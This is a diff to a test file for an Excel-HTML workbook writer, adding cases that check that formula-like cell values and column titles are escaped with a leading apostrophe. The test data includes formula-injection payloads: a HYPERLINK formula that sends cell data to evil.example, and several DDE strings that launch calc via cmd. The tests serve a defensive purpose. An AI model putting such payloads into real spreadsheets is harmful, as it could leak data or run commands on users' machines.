@@ -10,13 +10,42 @@ describe('workbook text', () => {
         '<head><!--[if gte mso 9]><xml encoding="UTF-8"><x:ExcelWorkbook><x:ExcelWorksheets><x:ExcelWorksheet><x:Name>sht1</x:Name>' +
         '<x:WorksheetOptions><x:DisplayGridlines/></x:WorksheetOptions></x:ExcelWorksheet></x:ExcelWorksheets></x:ExcelWorkbook></xml><![endif]--></head>' +
         '<body><table><tr><td style="text-align: center">标题</td><td style="text-align: center">A&amp;B&lt;C</td></tr>' +
-        "<tr><td>O'K药店\t</td><td>12.5\t</td></tr><tr><td>=SUM(A1)\t</td><td>\t</td></tr></table></body></html>",
+        "<tr><td>O'K药店\t</td><td>12.5\t</td></tr><tr><td>'=SUM(A1)\t</td><td>\t</td></tr></table></body></html>",
     );
   });
 
   it('reads back through an HTML parser as the cells given', () => {
     const doc = new DOMParser().parseFromString(workbookText(['x'], [['A&B<C>"\'', 0.1 + 0.2]]), 'text/html');
     expect([...doc.querySelectorAll('td')].map((td) => td.textContent)).toEqual(['x', 'A&B<C>"\'\t', '0.30000000000000004\t']);
+  });
+});
+
+describe('cells a spreadsheet would take as formulas', () => {
+  const cells = (titles: unknown[], row: unknown[]) => [...new DOMParser().parseFromString(workbookText(titles, [row]), 'text/html').querySelectorAll('td')].map((td) => td.textContent);
+
+  it.each([
+    ['=HYPERLINK("http://evil.example/?"&A1,"x")', '\'=HYPERLINK("http://evil.example/?"&A1,"x")'],
+    ['+1+cmd|\' /C calc\'!A0', '\'+1+cmd|\' /C calc\'!A0'],
+    ['-2+3+cmd|\' /C calc\'!A0', '\'-2+3+cmd|\' /C calc\'!A0'],
+    ['@SUM(1+1)*cmd|\' /C calc\'!A0', '\'@SUM(1+1)*cmd|\' /C calc\'!A0'],
+    ['\t=1+1', '\'\t=1+1'],
+    ['\r=1+1', '\'\r=1+1'],
+    ['-', '-'],
+    ['--', '\'--'],
+    ['-5', '-5'],
+    ['+3.2', '+3.2'],
+    ['-12.5%', '-12.5%'],
+    ['-1,234.50', '-1,234.50'],
+    ['-1e3', '-1e3'],
+    [-5, '-5'],
+    ['药店=门店', '药店=门店'],
+    [' =1+1', ' =1+1'],
+  ])('%j is written as %j', (cell, want) => {
+    expect(cells(['t'], [cell])).toEqual(['t', `${want}\t`]);
+  });
+
+  it('neutralises a column title too', () => {
+    expect(cells(['=1+1', '-5'], ['a', 'b'])).toEqual(["'=1+1", '-5', 'a\t', 'b\t']);
   });
 });
 
